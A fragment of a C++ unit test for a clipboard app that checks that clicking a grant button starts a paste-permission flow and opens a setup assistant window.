    ASSERT_EQ(assistant(), nullptr);

    click(widget(q::button(clipboardapp::ClipboardPanel::grantTitle)));
    settle();
    const auto flow = Shared::setupController().progress().permissionFlow;
    ASSERT_TRUE(flow) << "the assistant walks through a grant";
    EXPECT_EQ(flow->permission, quendalkit::Permission::paste);
    EXPECT_NE(assistant(), nullptr) << "the assistant's window is shown";
}
